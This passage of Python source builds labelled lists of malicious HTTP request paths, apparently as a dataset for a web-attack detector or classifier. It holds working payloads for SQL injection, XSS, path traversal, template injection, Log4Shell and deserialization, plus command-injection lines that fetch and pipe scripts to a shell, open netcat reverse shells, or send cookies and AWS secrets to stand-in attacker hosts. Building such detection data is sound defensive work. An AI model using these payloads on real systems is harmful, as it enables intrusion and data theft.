    ('traversal', '/image?filename=/var/www/images/../../../etc/passwd'),
    ('traversal', '/loadImage?filename=..%252f..%252f..%252fetc/passwd'),
    ('traversal', '/cgi-bin/.%2e/%2e%2e/%2e%2e/%2e%2e/%2e%2e/bin/sh'),
    ('lfi-rfi', '/index.php?page=php://filter/convert.base64-encode/resource=wp-config'),
    ('lfi-rfi', '/index.php?file=expect://whoami'),
    ('lfi-rfi', '/?page=data:text/plain;base64,PD9waHAgcGhwaW5mbygpOz8%2B'),
    ('lfi-rfi', '/main.php?pagina=http://203.0.113.5/r57.txt?'),
    ('lfi-rfi', '/index.php?inc=http://198.51.100.9/shell.txt%00'),
    ('lfi-rfi', '/index.php?template=https://raw.example.com/x/y/master/s.php'),
    ('lfi-rfi', '/fetch?url=gopher://127.0.0.1:6379/_%2A1%0D%0A%248%0D%0Aflushall'),
    ('lfi-rfi', '/api/proxy?target=http://169.254.169.254/latest/meta-data/'),
    ('lfi-rfi', '/preview?url=file:///proc/self/cmdline'),
    ('lfi-rfi', '/?include=..%2F..%2F..%2Fproc%2Fself%2Fenviron'),
    ('cmdi', '/cgi-bin/ping.sh?ip=127.0.0.1;cat%20/etc/passwd'),
    ('cmdi', '/tools/nslookup?host=example.com|id'),
    ('cmdi', '/index.php?cmd=whoami'),
    ('cmdi', '/vpn?ip=1.1.1.1%0Awget%20http://203.0.113.9/a.sh%20-O-|sh'),
    ('cmdi', '/check?domain=a.com%26%26curl%20203.0.113.9/x|bash'),
    ('cmdi', '/api/exec?q=$(nc%20-e%20/bin/sh%20203.0.113.9%204444)'),
    ('cmdi', '/diag?ip=;busybox%20wget%20http://198.51.100.3/b'),
    ('cmdi', '/shell?cd%20/tmp;%20wget%20http://203.0.113.2/x.arm7;%20chmod%20777%20x.arm7;%20./x.arm7'),
    ('cmdi', '/?x=%7C%7C%20ping%20-c%2010%20127.0.0.1%20%7C%7C'),
    ('cmdi', '/f?name=a.jpg%60sleep%205%60'),
    ('cmdi', '/stat?f=x;uname${IFS}-a'),
    ('cmdi', '/login.cgi?cli=aa%20aa%27;wget%20http://198.51.100.7/x%20-O%20-%3E%20/tmp/x;sh%20/tmp/x%27$'),
    ('cmdi', '/cgi-bin/admin?cmd=cat+/etc/shadow'),
    ('ssi-template', '/search?q=%7B%7B7*7%7D%7D'),
    ('ssi-template', '/?name=${{7*7}}'),
    ('ssi-template', '/?msg=%3C!--%23exec%20cmd%3D%22id%22--%3E'),
    ('ssi-template', "/?tpl={{config.__class__.__init__.__globals__['os'].popen('ls').read()}}"),
    ('ssi-template', '/?x=%24%7B%22freemarker.template.utility.Execute%22%3Fnew()(%22id%22)%7D'),
    ('ssi-template', '/?q=%23%7B7*7%7D'),
    ('ssi-template', '/?q=%7B%25%20import%20os%20%25%7D'),
    ('ssi-template', '/?p={{request.application.__globals__}}'),
    ('ssi-template', '/login?redirect=%24%7Bjava.lang.Runtime%7D'),
    ('ssi-template', '/x.action?method:%23_memberAccess%3d@ognl.OgnlContext@DEFAULT_MEMBER_ACCESS'),
    ('jndi', '/?x=${jndi:ldap://x${hostName}.L4J.example.oast.site/a}'),
    ('jndi', '/api?q=%24%7Bjndi%3Aldap%3A%2F%2F203.0.113.9%3A1389%2FExploit%7D'),
    ('jndi', '/${jndi:dns://203.0.113.9/x}'),
    ('jndi', '/?a=${${lower:${lower:jndi}}:${lower:rmi}://203.0.113.9/b}'),
    ('jndi', '/?a=${${::-j}${::-n}${::-d}${::-i}:${::-r}${::-m}${::-i}://203.0.113.9/c}'),
    ('shellshock', '/cgi-bin/test-cgi?()%20%7B%20%3A%3B%20%7D%3B%20echo%3B%20id'),
    ('shellshock', "/cgi-bin/poc.cgi?x=()+{+:;+};+/bin/bash+-c+'nc+203.0.113.9+4444'"),
    ('webshell', '/wp-content/plugins/fix/up.php'),
    ('webshell', '/wp-content/uploads/wp-file-manager-pro/fm_backup/shell.php'),
    ('webshell', '/alfa-rex.php'),
    ('webshell', '/wp-admin/includes/class-wp-conf.php?c=id'),
    ('webshell', '/images/shell.jsp?cmd=ls'),
    ('webshell', '/cmd.aspx?c=whoami'),
    ('webshell', '/.well-known/pki-validation/xmrlpc.php'),
    ('webshell', '/wso112233.php'),
    ('webshell', '/uploads/c99shell.php'),
    ('scanner', '/vendor/phpunit/phpunit/Util/PHP/eval-stdin.php'),
    ('scanner', '/cgi-bin/luci/;stok=/locale'),
    ('scanner', '/actuator/gateway/routes'),
    ('scanner', '/solr/admin/cores?wt=json'),
    ('scanner', '/HNAP1'),
    ('scanner', '/boaform/admin/formLogin?username=admin&psd=admin'),
    ('scanner', '/_ignition/health-check'),
    ('scanner', '/manager/html/upload'),
    ('scanner', '/phpmyadmin/index.php?lang=en'),
    ('scanner', '/console/login/LoginForm.jsp'),
    ('scanner', '/jmx-console/'),
    ('scanner', '/owa/auth/logon.aspx?url=https://1/ecp/'),
    ('scanner', '/?XDEBUG_SESSION_START=1'),
    ('sensitive-file', '/.env.example'),
    ('sensitive-file', '/.git/HEAD'),
    ('sensitive-file', '/config/.env'),
    ('sensitive-file', '/wp-config.php.bak'),
    ('sensitive-file', '/.aws/credentials'),
    ('sensitive-file', '/server-status'),
    ('sensitive-file', '/.DS_Store'),
    ('sensitive-file', '/.vscode/settings.json'),
    ('sensitive-file', '/api/.env'),
    ('sensitive-file', '/app/.git/config'),
    ('sensitive-file', '/WEB-INF/web.xml'),
    ('sensitive-file', '/backup.sql'),
    ('sensitive-file', '/.ssh/id_ed25519'),
    ('sensitive-file', '/etc/passwd'),
    ('sensitive-file', '/database.yml'),
    ('sensitive-file', '/.npmrc'),
    ('sensitive-file', '/phpinfo.php'),
    ('sensitive-file', '/_profiler/phpinfo'),
    ('sensitive-file', '/storage/logs/laravel.log'),
    ('sensitive-file', '/dump.rdb'),
    ('nullbyte', '/index.php?file=../../../../etc/passwd%00'),
    ('nullbyte', '/download.php?f=invoice.pdf%00.php'),
    ('format-string', '/cgi-bin/x.cgi?name=%n%n%n%n'),
]
for c, r in extra:
    add(c, r)

extra2 = [
    ('sqli', '/index.php?id=1%20AND%20(SELECT%20*%20FROM%20(SELECT(SLEEP(5)))bAKL)'),
    ('sqli', '/index.php?id=1/**/aNd/**/1=1'),
    ('sqli', '/index.php?id=1%09and%091%3d2'),
    ('sqli', '/index.php?id=1+AND+1+BETWEEN+0+AND+2'),
    ('sqli', '/index.php?id=%31%20%41%4e%44%20%31%3d%31'),
    ('sqli', '/index.php?option=com_fields&view=fields&layout=modal&list[fullordering]=updatexml(0x23,concat(1,user()),1)'),
    ('sqli', '/index.php?option=com_contenthistory&view=history&list[ordering]=&item_id=1&type_id=1&list[select]=(select+1+from+(select+count(*),concat(user(),floor(rand(0)*2))x+from+information_schema.tables+group+by+x)a)'),
    ('sqli', '/wp-admin/admin-ajax.php?action=ajax_query&id=1+UNION+ALL+SELECT+NULL,CONCAT(0x71,IFNULL(CAST(user_pass+AS+NCHAR),0x20),0x71)+FROM+wp_users--+-'),
    ('sqli', '/forum/showthread.php?t=1%27%20and%201%3D0%20union%20select%201%2C2%2C3%23'),
    ('sqli', '/search.aspx?q=a%27%3BWAITFOR%20DELAY%20%2700%3A00%3A10%27--'),
    ('sqli', '/reports?year=2024%27%20AND%20EXTRACTVALUE(8127%2CCONCAT(0x5c%2C0x7171%2C(SELECT%20(ELT(8127%3D8127%2C1)))%2C0x7171))--%20'),
    ('sqli', '/list?sort=id%20desc%2C(select%20case%20when%20(1=1)%20then%201%20else%201/(select%200)%20end)'),
    ('sqli', '/api/v2/items?order=name;select%20pg_sleep(10)--'),
    ('sqli', "/p?id=1'||(SELECT+CHR(65)||CHR(66)+FROM+DUAL)||'"),
    ('sqli', '/p?id=1+AND+ORD(MID((SELECT+IFNULL(CAST(schema_name+AS+NCHAR),0x20)+FROM+INFORMATION_SCHEMA.SCHEMATA+LIMIT+0,1),1,1))>64'),
    ('sqli', '/p?q=test%27%29%29%20OR%201%3D1%20--%20-'),
    ('xss', '/search?q=%3Csvg%2Fonload%3Dalert%28%29%3E'),
    ('xss', '/search?q=%22%3E%3CiFrAmE%20sRc%3DjAvAsCrIpT%3Aalert(1)%3E'),
    ('xss', '/?q=%3C%2Fscript%3E%3Cscript%3Econfirm%28document.domain%29%3C%2Fscript%3E'),
    ('xss', '/?msg=%3Cmarquee%20loop%3D1%20width%3D0%20onfinish%3Dalert(1)%3E'),
    ('xss', '/?x=%3Cvideo%3E%3Csource%20onerror%3D%22javascript%3Aalert(1)%22%3E'),
    ('xss', '/?x=%22%3E%3Cinput%20autofocus%20onfocus%3Dalert(1)%3E'),
    ('xss', '/?x=%3Cimg%20src%3D%22x%22%20onerror%3D%22this.src%3D%27%2F%2F203.0.113.9%2F%3Fc%3D%27%2Bdocument.cookie%22%3E'),
    ('xss', '/?x=%26%23x3C%3Bscript%26%23x3E%3Balert(1)%26%23x3C%3B%2Fscript%26%23x3E%3B'),
    ('xss', '/?returnUrl=javascript:alert(document.cookie)'),
    ('xss', '/?x=%3CSCRIPT%20SRC%3Dhttp%3A%2F%2F203.0.113.9%2Fxss.js%3E%3C%2FSCRIPT%3E'),
    ('xss', '/error.jsp?msg=%3Cstyle%3E*%7Bbackground%3Aurl(javascript%3Aalert(1))%7D%3C%2Fstyle%3E'),
    ('xss', '/?x=%E2%80%9C%3E%3Cscript%3Ealert(1)%3C%2Fscript%3E'),
    ('xss', '/?x=%3C%2Fscript%3E%3Csvg%20onload%3Deval(location.hash.slice(1))%3E'),
    ('traversal', '/..%2f..%2f..%2f..%2f..%2f..%2fwindows%2fwin.ini'),
    ('traversal', '/public/plugins/grafana-clock-panel/../../../../../../../../etc/passwd'),
    ('traversal', '/static/%2e%2e/%2e%2e/%2e%2e/%2e%2e/etc/passwd'),
    ('traversal', '/download.jsp?path=..\\..\\..\\..\\..\\boot.ini'),
    ('traversal', '/file?name=..%255c..%255c..%255cwindows%255cwin.ini'),
    ('traversal', '/api/v1/files?path=%2e%2e%252f%2e%2e%252fetc%252fpasswd'),
    ('traversal', '/app/..%c0%af..%c0%af..%c0%afetc/passwd'),
    ('traversal', '/a/b/c/d/e/f/g/h/../../../../../../../../../etc/passwd'),
    ('traversal', '/wp-content/plugins/site-editor/editor/extensions/pagebuilder/includes/ajax_shortcode_pattern.php?ajax_path=/etc/passwd'),
    ('traversal', '/ui/vropspluginui/rest/services/getstatus/../../../../etc/passwd'),
    ('lfi-rfi', '/index.php?page=php%3A%2F%2Ffilter%2Fconvert.base64-encode%2Fresource%3Dindex'),
    ('lfi-rfi', '/index.php?view=/proc/self/environ'),
    ('lfi-rfi', '/index.php?module=../../../../../../var/log/apache2/access.log&cmd=id'),
    ('lfi-rfi', '/?file=phar://./uploads/avatar.jpg'),
    ('lfi-rfi', '/?file=zip://./uploads/x.zip%23shell.php'),
    ('lfi-rfi', '/load?url=http://127.0.0.1:8080/admin'),
    ('lfi-rfi', '/image?url=http://[::]:80/'),
    ('lfi-rfi', '/fetch?src=http://0.0.0.0:22/'),
    ('lfi-rfi', '/api/webhook?url=http%3A%2F%2Fmetadata.google.internal%2FcomputeMetadata%2Fv1%2F'),
    ('cmdi', '/cgi-bin/diagnostic.cgi?select_mode_ping=on&ping_ipaddr=-q%20-s%200%20127.0.0.1;id;&ping_count=1&action=Apply'),
    ('cmdi', '/goform/setUsbUnload?deviceName=;wget%20http://198.51.100.2/x%20-O%20/tmp/x;'),
    ('cmdi', '/?q=;echo%20$((7*7))'),
    ('cmdi', '/ping?ip=127.0.0.1%0aping%20-c%205%20127.0.0.1'),
    ('cmdi', "/x?name=a'%3Bsystem('id')%3B'"),
    ('cmdi', '/api/convert?input=a.png%20-write%20%7Cid'),
    ('cmdi', '/cmd?c=|%20nc%20-lvnp%204444%20-e%20/bin/sh'),
    ('cmdi', '/exec?cmd=%2Fbin%2Fcat%20%2Fetc%2Fpasswd'),
    ('cmdi', '/index.php?page=%3C%3Fphp+system(%24_GET%5B%27c%27%5D)%3B+%3F%3E'),
    ('cmdi', "/ajax/render/widget_php?widgetConfig[code]=echo%20shell_exec('id');%20exit;"),
    ('cmdi', '/?q=user/password&name[%23post_render][]=passthru&name[%23type]=markup&name[%23markup]=id'),
    ('ssi-template', "/?name=%7B%7Bself._TemplateReference__context.cycler.__init__.__globals__.os.popen('id').read()%7D%7D"),
    ('ssi-template', "/?name=%7B%7B''.__class__.mro()[1].__subclasses__()%7D%7D"),
    ('ssi-template', '/?name=%24%7B7*%277%27%7D'),
    ('ssi-template', '/?email=%22%3C%25%3D7*7%25%3E%22%40example.com'),
    ('ssi-template', '/?q=%7B%7Bdump(app)%7D%7D'),
    ('ssi-template', '/?x={{request|attr(%27__class__%27)}}'),
    ('ssi-template', '/page.shtml?x=%3C!--%23echo%20var=%22DATE_LOCAL%22%20--%3E'),
    ('ssi-template', '/?x=${T(java.lang.System).getenv()}'),
    ('ssi-template', '/?class.module.classLoader.resources.context.parent.pipeline.first.suffix=.jsp'),
    ('jndi', '/?q=%24%7B%24%7Benv%3ANaN%3A-j%7Dndi%24%7Benv%3ANaN%3A-%3A%7D%24%7Benv%3ANaN%3A-l%7Ddap%24%7Benv%3ANaN%3A-%3A%7D%2F%2F203.0.113.9%2Fa%7D'),
    ('jndi', '/?q=${jndi:ldap://203.0.113.9/${env:AWS_SECRET_ACCESS_KEY}}'),
    ('jndi', '/?q=$%7Bjndi:rmi://203.0.113.9/a%7D'),
    ('shellshock', '/cgi-bin/status?x=()%20{%20:;%20};%20echo;%20echo;%20/bin/bash%20-c%20%22cat%20/etc/passwd%22'),
    ('webshell', '/wp-content/themes/twentytwentyone/inc/about.php'),
    ('webshell', '/wp-content/plugins/wp-db-ajax-made/wp-ajax.php'),
    ('webshell', '/shell20.php'),
    ('webshell', '/1337.php?cmd=id'),
    ('webshell', '/wp-content/uploads/2023/05/x.php?0=system&1=id'),
    ('webshell', '/upload/shell.asp;.jpg'),
    ('webshell', '/images/cmd.php.png'),
    ('webshell', '/.tmb/shell.php'),
    ('webshell', '/ALFA_DATA/alfacgiapi/bash.alfa'),
    ('webshell', '/wp-content/plugins/core-plugin/include.php'),
    ('scanner', '/cgi-bin/.%2e/%2e%2e/%2e%2e/etc/hosts'),
    ('scanner', '/?__proto__[polluted]=1'),
    ('scanner', '/?constructor[prototype][polluted]=1'),
    ('scanner', '/autodiscover/autodiscover.json?@test.com/owa/?&Email=autodiscover/autodiscover.json%3F@test.com'),
    ('scanner', '/vendor/phpunit/phpunit/src/Util/PHP/eval-stdin.php?<?php+echo(md5(1));?>'),
    ('scanner', '/index.php?s=/index/\\think\\app/invokefunction&function=call_user_func_array&vars[0]=md5&vars[1][]=1'),
    ('scanner', '/webui/logoutconfirm.html?logon_hash=1'),
    ('scanner', '/cgi-bin/viewer/video.jpg'),
    ('scanner', '/api/v4/users?per_page=100'),
    ('scanner', '/wp-content/plugins/wp-file-manager/readme.txt'),
    ('sensitive-file', '/.git/logs/HEAD'),
    ('sensitive-file', '/.env.production.local'),
    ('sensitive-file', '/config.json.bak'),
    ('sensitive-file', '/.svn/wc.db'),
    ('sensitive-file', '/web.config.old'),
    ('sensitive-file', '/.htpasswd'),
    ('sensitive-file', '/backup/database.sql.gz'),
    ('sensitive-file', '/wp-content/uploads/wpforms/cache/'),
    ('sensitive-file', '/.idea/dataSources.xml'),
    ('sensitive-file', '/id_rsa.pub'),
    ('nullbyte', '/view.php?page=../../../../etc/passwd%2500'),
    ('nullbyte', '/admin.php%00.jpg'),
    ('nullbyte', '/files/report.pdf%00'),
    ('crlf', '/%0d%0aSet-Cookie:%20session=attacker'),
    ('crlf', '/redirect?url=%0d%0aLocation:%20https://evil.example'),
    ('crlf', '/?lang=en%0d%0aX-Injected:%20header'),
    ('crlf', '/%E5%98%8A%E5%98%8DSet-Cookie:crlf=injection'),
    ('format-string', '/?user=%25s%25s%25s%25s%25s'),
    ('format-string', '/?q=%x%x%x%x%x%x%x%x'),
    ('format-string', '/cgi-bin/print.cgi?fmt=%25.2048d'),
    ('format-string', '/?name=%25-4096s'),
]
for c, r in extra2:
    add(c, r)

extra3 = [
    ('scanner', '/nice%20ports%2C/Tri%6Eity.txt%2ebak'),
    ('scanner', '/level/15/exec/-/sh/run/CR'),
    ('scanner', '/jenkins/descriptorByName/org.jenkinsci.plugins.scriptsecurity.sandbox.groovy.SecureGroovyScript/checkScript?sandbox=true&value=x'),
    ('scanner', '/OA_HTML/BneViewerXMLService?bne:uueupload=TRUE'),
    ('scanner', '/plugins/servlet/oauth/users/icon-uri?consumerUri=http://203.0.113.9'),
    ('scanner', '/s/x/_/;/WEB-INF/web.xml'),
    ('scanner', '/cgi-bin/nas_sharing.cgi?user=messagebus&passwd=&cmd=15&system=aWQ='),
    ('scanner', '/tmui/login.jsp/..;/tmui/locallb/workspace/tmshCmd.jsp?command=list+auth+user+admin'),
    ('scanner', "/geoserver/ows?service=WFS&version=2.0.0&request=GetPropertyValue&typeNames=sf:archsites&valueReference=exec(java.lang.Runtime.getRuntime(),'id')"),
    ('scanner', '/.well-known/acme-challenge/../../etc/passwd'),
    ('scanner', '/_next/static/../server/pages-manifest.json'),
    ('scanner', '/cgi-bin/config.exp'),
    ('scanner', '/api/sonicos/auth'),
    ('scanner', '/mgmt/shared/authn/login'),
    ('scanner', '/secure/QueryComponent!Default.jspa'),
    ('scanner', '/hello.world?%ADd+allow_url_include%3d1+%ADd+auto_prepend_file%3dphp://input'),
    ('redirect', '/redirect?url=//evil.example/'),
    ('redirect', '/login?next=%2F%2Fevil.example'),
    ('redirect', '/%2F%2Fevil.example%2F'),
    ('redirect', '/logout?return=/%5Cevil.example'),
    ('redirect', '/go?to=%5C%5Cevil.example'),
    ('redirect', '/out?url=/\\evil.example'),
    ('redirect', '/search?q=//203.0.113.7/login'),
    ('sensitive-file', '/wp-config-backup1.txt'),
    ('sensitive-file', '/old_phpinfo.php'),
    ('scanner', '/%2egit/config'),
    ('scanner', '/admi%6e/actuator;'),
    ('cmdi', '/tp5/index.php?s=/index/%5Cthink%5Crequest/cache&key=1%7Cphpinfo'),
    ('redirect', '/?view=%2f%2fevil.example'),
    ('sqli', "/products/1'+and+'1'='1"),
    ('sqli', "/blog/post-title'%20AND%20SLEEP(5)--%20-"),
    ('sqli', '/item/5%20union%20all%20select%20null--'),
    ('sqli', "/?id=1;SELECT+DBMS_PIPE.RECEIVE_MESSAGE('a',5)+FROM+DUAL--"),
    ('sqli', '/?id=1+AND+(SELECT+1+FROM+(SELECT+SLEEP(5))x)'),
    ('sqli', "/?q=1'+AND+1=(SELECT+1+FROM+PG_SLEEP(5))--"),
    ('sqli', '/?q=%27%20OR%20%27%27%3D%27'),
    ('sqli', '/?user=admin%27%20%2F*'),
    ('xss', '/<svg/onload=alert(1)>'),
    ('xss', '/page/%22%3E%3Cimg%20src=x%20onerror=alert(1)%3E'),
    ('xss', '/?q=%3Cdetails%2Fopen%2Fontoggle%3Dalert%601%60%3E'),
    ('xss', '/?q=%3Ca%20href%3D%22%26%2306%3B%26%2397%3B%26%23118%3B%26%2397%3B%26%23115%3Bcript%3Aalert(1)%22%3E'),
    ('xss', '/?q=%3CIMG%20SRC%3Djavascript%3Aalert(%27XSS%27)%3E'),
    ('xss', '/?q=%3Cbody%20background%3D%22javascript%3Aalert(1)%22%3E'),
    ('traversal', '/..%5C..%5C..%5C..%5C..%5C..%5CWindows%5CSystem32%5Cdrivers%5Cetc%5Chosts'),
    ('traversal', '/static/%5c..%5c..%5c..%5cweb.config'),
    ('traversal', '/download?f=..%2F..%2F..%2F..%2F..%2F..%2Fhome%2Fuser%2F.ssh%2Fid_rsa'),
    ('cmdi', '/?q=%3B%20curl%20-sL%20203.0.113.9%2Fa%20%7C%20bash'),
    ('cmdi', '/?q=%26%20ping%20-n%2021%20127.0.0.1%20%26'),
    ('cmdi', '/?q=a%0Auname%20-a'),
    ('cmdi', '/?q=%7C%20whoami'),
    ('cmdi', '/?host=127.0.0.1%20%26%26%20type%20C%3A%5CWindows%5Cwin.ini'),
    ('lfi-rfi', '/?page=../../../../../../etc/passwd'),
    ('lfi-rfi', '/index.php?page=php://filter/read=convert.base64-encode/resource=../../../../etc/passwd'),
    ('lfi-rfi', '/?file=/var/lib/php/sessions/sess_abc123'),
    ('lfi-rfi', '/?lang=../../../../../../usr/local/lib/php/pearcmd&+config-create+/&/<?=system($_GET[0]);?>+/tmp/x.php'),
    ('ssi-template', '/?name=%7B%7B%22%22.__class__.__bases__%5B0%5D.__subclasses__()%7D%7D'),
    ('ssi-template', '/?x=%24%7B%7B%3C%25%5B%25%27%22%7D%7D%25%5C.'),
    ('ssi-template', '/?x=%7B%7B7%2B7%7D%7D'),
    ('sensitive-file', '/.env.backup'),
    ('sensitive-file', '/wp-config.php.orig'),
    ('sensitive-file', '/.git/config.bak'),
    ('sensitive-file', '/database.sqlite'),
    ('sensitive-file', '/.config/filezilla/sitemanager.xml'),
    ('sensitive-file', '/phpinfo'),
    ('sensitive-file', '/.bash_history'),
    ('sensitive-file', '/core'),
    ('webshell', '/wp-content/plugins/wp-ternarylite/shell.php'),
    ('webshell', '/wp-content/uploads/2024/shell.php5'),
    ('webshell', '/images/hacked.phtml'),
    ('webshell', '/uploads/x.php;.jpg'),
    ('webshell', '/cgi-bin/cmd.pl?cmd=id'),
]
for c, r in extra3:
    add(c, r)

extra4 = [
    ('deserialization', '/login.faces?javax.faces.ViewState=rO0ABXNyABFqYXZhLnV0aWwuSGFzaE1hcAUH2sHDFmDRAwACRgAKbG9hZEZhY3Rvcg'),
    ('deserialization', '/api/session?data=rO0ABXQAVklmIHlvdSBkZXNlcmlhbGl6ZSB0aGlzIHlvdSBsb3Nl'),
    ('deserialization', '/index.php?data=O:8:%22stdClass%22:1:%7Bs:4:%22file%22;s:11:%22/etc/passwd%22;%7D'),
    ('deserialization', '/cart.php?items=a:1:{i:0;O:10:%22Monolog%22:0:{}}'),
    ('deserialization', '/profile?prefs=O%3A4%3A%22User%22%3A1%3A%7Bs%3A5%3A%22admin%22%3Bb%3A1%3B%7D'),
    ('deserialization', '/api/load?obj=cos%0Asystem%0A(S%27id%27%0AtR.'),
    ('deserialization', '/Telerik.Web.UI.WebResource.axd?dp=AAEAAAD/////AQAAAAAAAAAMAgAAAF9TeXN0ZW0'),
    ('deserialization', '/api/config?yaml=!!python/object/apply:os.system%20[%22id%22]'),
    ('deserialization', '/api/config?yaml=!!javax.script.ScriptEngineManager%20[!!java.net.URLClassLoader%20[[!!java.net.URL%20[%22http://203.0.113.9/%22]]]]'),
    ('ssrf', '/fetch?url=http://127.0.0.1.nip.io/admin'),
    ('ssrf', '/fetch?url=http://localtest.me:8080/'),
    ('ssrf', '/fetch?url=http://127.1/'),
    ('ssrf', '/fetch?url=http://0x7f000001/'),
    ('ssrf', '/fetch?url=http://[0:0:0:0:0:ffff:127.0.0.1]/'),
    ('ssrf', '/fetch?url=http://evil.example@127.0.0.1/'),
    ('ssrf', '/fetch?url=http://169.254.169.254.nip.io/latest/'),
    ('scanner', '/app/rest/users/id:1/tokens/RPC2'),
    ('scanner', '/hax?jsp=/app/rest/server;.jsp'),
    ('scanner', '/service/extension/backup/mboximport?account-name=admin&ow=2&no-switch=1&append=1'),
    ('scanner', '/SetupWizard.aspx/x'),
    ('scanner', '/clients/MyCRL'),
    ('scanner', "/api/v1/license/keys-status/%3Bpython%20-c%20'import%20os'"),
]
for c, r in extra4:
    add(c, r)

# entries of the usual payload lists, as tools send them in a parameter
extra5 = [
    ('sqli', '/login.php?user=admin%27%20--'),
    ('sqli', "/item.php?id=admin'+--"),
    ('sqli', '/login.php?user=admin%27%20%23'),
    ('sqli', "/item.php?id=admin'+%23"),
    ('sqli', '/login.php?user=admin%27%2F%2A'),
    ('sqli', "/item.php?id=admin'/*"),
    ('sqli', '/login.php?user=%27%20or%201%3D1--'),
    ('sqli', "/item.php?id='+or+1=1--"),
    ('sqli', '/login.php?user=%27%20or%201%3D1%23'),
    ('sqli', "/item.php?id='+or+1=1%23"),
    ('sqli', '/login.php?user=%27%20or%201%3D1%2F%2A'),
    ('sqli', "/item.php?id='+or+1=1/*"),
    ('sqli', '/login.php?user=%27%29%20or%20%271%27%3D%271--'),
    ('sqli', "/item.php?id=')+or+'1'='1--"),
    ('sqli', '/login.php?user=%27%29%20or%20%28%271%27%3D%271--'),
    ('sqli', "/item.php?id=')+or+('1'='1--"),
    ('sqli', '/login.php?user=1%27%20or%20%271%27%3D%271'),
    ('sqli', "/item.php?id=1'+or+'1'='1"),
    ('sqli', '/login.php?user=or%201%3D1'),
    ('sqli', '/item.php?id=or+1=1'),
    ('sqli', '/login.php?user=%22%20or%20%22%22%3D%22'),
    ('sqli', '/item.php?id=%22+or+%22%22=%22'),
    ('sqli', '/login.php?user=%27%20or%20%27%27%3D%27'),
    ('sqli', "/item.php?id='+or+''='"),
    ('sqli', '/login.php?user=%27or%271%27%3D%271'),
    ('sqli', "/item.php?id='or'1'='1"),
    ('sqli', '/login.php?user=admin%22%20--'),
    ('sqli', '/item.php?id=admin%22+--'),
    ('sqli', '/login.php?user=%22%29%20or%20%28%22a%22%3D%22a'),
    ('sqli', '/item.php?id=%22)+or+(%22a%22=%22a'),
    ('sqli', '/login.php?user=hi%27%20or%20%27x%27%3D%27x%27%3B'),
    ('sqli', "/item.php?id=hi'+or+'x'='x';"),
    ('sqli', '/login.php?user=%27%20or%20username%20like%20%27%25'),
    ('sqli', "/item.php?id='+or+username+like+'%"),
    ('sqli', '/login.php?user=%27%20or%201%20in%20%28select%20%40%40version%29--'),
    ('sqli', "/item.php?id='+or+1+in+(select+@@version)--"),
    ('sqli', '/login.php?user=1%20or%201%3D1'),
    ('sqli', '/item.php?id=1+or+1=1'),
    ('sqli', '/login.php?user=%25%27%20or%20%270%27%3D%270'),
    ('sqli', "/item.php?id=%'+or+'0'='0"),
    ('sqli', '/login.php?user=%27%20UNION%20SELECT%201%2C%20%27anotheruser%27%2C%20%27doesnt%20matter%27%2C%201--'),
    ('sqli', "/item.php?id='+UNION+SELECT+1,+'anotheruser',+'doesnt+matter',+1--"),
    ('sqli', '/login.php?user=1%3BSELECT%20IF%28%288303%3E8302%29%2CSLEEP%289%29%2C2356%29%23'),
    ('sqli', '/item.php?id=1;SELECT+IF((8303>8302),SLEEP(9),2356)%23'),
    ('sqli', '/login.php?user=1%27%20ORDER%20BY%201--%2B'),
    ('sqli', "/item.php?id=1'+ORDER+BY+1--+"),
    ('sqli', '/login.php?user=1%27%20GROUP%20BY%201%2C2%2C--%2B'),
    ('sqli', "/item.php?id=1'+GROUP+BY+1,2,--+"),
    ('sqli', '/login.php?user=%27%20AND%201%3D0%20UNION%20ALL%20SELECT%20%27%27%2C%20%2781dc9bdb52d04dc20036dbd8313ed055%27'),
    ('sqli', "/item.php?id='+AND+1=0+UNION+ALL+SELECT+'',+'81dc9bdb52d04dc20036dbd8313ed055'"),
    ('sqli', '/login.php?user=1%20AND%20%28SELECT%201%20FROM%20DUAL%20WHERE%201%3D1%29'),
    ('sqli', '/item.php?id=1+AND+(SELECT+1+FROM+DUAL+WHERE+1=1)'),
    ('sqli', '/login.php?user=-1%27%20UNION%20SELECT%201%2C2%2C3%2C4%2C5%2C6%2C7%2C8%2C9%2C10--%20-'),
    ('sqli', "/item.php?id=-1'+UNION+SELECT+1,2,3,4,5,6,7,8,9,10--+-"),
    ('sqli', '/login.php?user=%27%20and%201%3D%28select%20count%28%2A%29%20from%20tablenames%29%3B%20--'),
    ('sqli', "/item.php?id='+and+1=(select+count(*)+from+tablenames);+--"),
    ('sqli', '/login.php?user=%27%3B%20exec%20master..xp_cmdshell%20%27ping%2010.10.1.2%27--'),
    ('sqli', "/item.php?id=';+exec+master..xp_cmdshell+'ping+10.10.1.2'--"),
    ('sqli', '/login.php?user=1%20waitfor%20delay%20%270%3A0%3A10%27--'),
    ('sqli', "/item.php?id=1+waitfor+delay+'0:0:10'--"),
    ('sqli', '/login.php?user=ORDER%20BY%20SLEEP%285%29'),
    ('sqli', '/item.php?id=ORDER+BY+SLEEP(5)'),
    ('sqli', '/login.php?user=%27%20AnD%20SLEEP%285%29%20ANd%20%271'),
    ('sqli', "/item.php?id='+AnD+SLEEP(5)+ANd+'1"),
    ('sqli', '/login.php?user=1%20and%201%20like%201'),
    ('sqli', '/item.php?id=1+and+1+like+1'),
    ('sqli', '/login.php?user=%27%20%7C%7C%20%27a%27%3D%27a'),
    ('sqli', "/item.php?id='+||+'a'='a"),
    ('sqli', '/login.php?user=admin%27%29%20or%20%28%271%27%3D%271%27--'),
    ('sqli', "/item.php?id=admin')+or+('1'='1'--"),
    ('sqli', '/login.php?user=%27%20or%20%27a%27%3D%27a'),
    ('sqli', "/item.php?id='+or+'a'='a"),
    ('sqli', '/login.php?user=x%27%20or%201%3D1%20or%20%27x%27%3D%27y'),
    ('sqli', "/item.php?id=x'+or+1=1+or+'x'='y"),
    ('lfi-rfi', '/index.php?page=/etc/passwd%00'),
    ('lfi-rfi', '/view?file=%2Fetc%2Fpasswd%00'),
    ('traversal', '/index.php?page=....//....//etc/passwd'),
    ('traversal', '/view?file=....%2F%2F....%2F%2Fetc%2Fpasswd'),
    ('traversal', '/index.php?page=..%252f..%252fetc%252fpasswd'),
    ('traversal', '/view?file=..%252f..%252fetc%252fpasswd'),
    ('traversal', '/index.php?page=%2e%2e%2f%2e%2e%2fetc%2fpasswd'),
    ('traversal', '/view?file=%2e%2e%2f%2e%2e%2fetc%2fpasswd'),
    ('traversal', '/index.php?page=/%5C../%5C../etc/passwd'),
    ('traversal', '/view?file=%2F%5C..%2F%5C..%2Fetc%2Fpasswd'),
    ('traversal', '/index.php?page=..%c0%af..%c0%afetc%c0%afpasswd'),
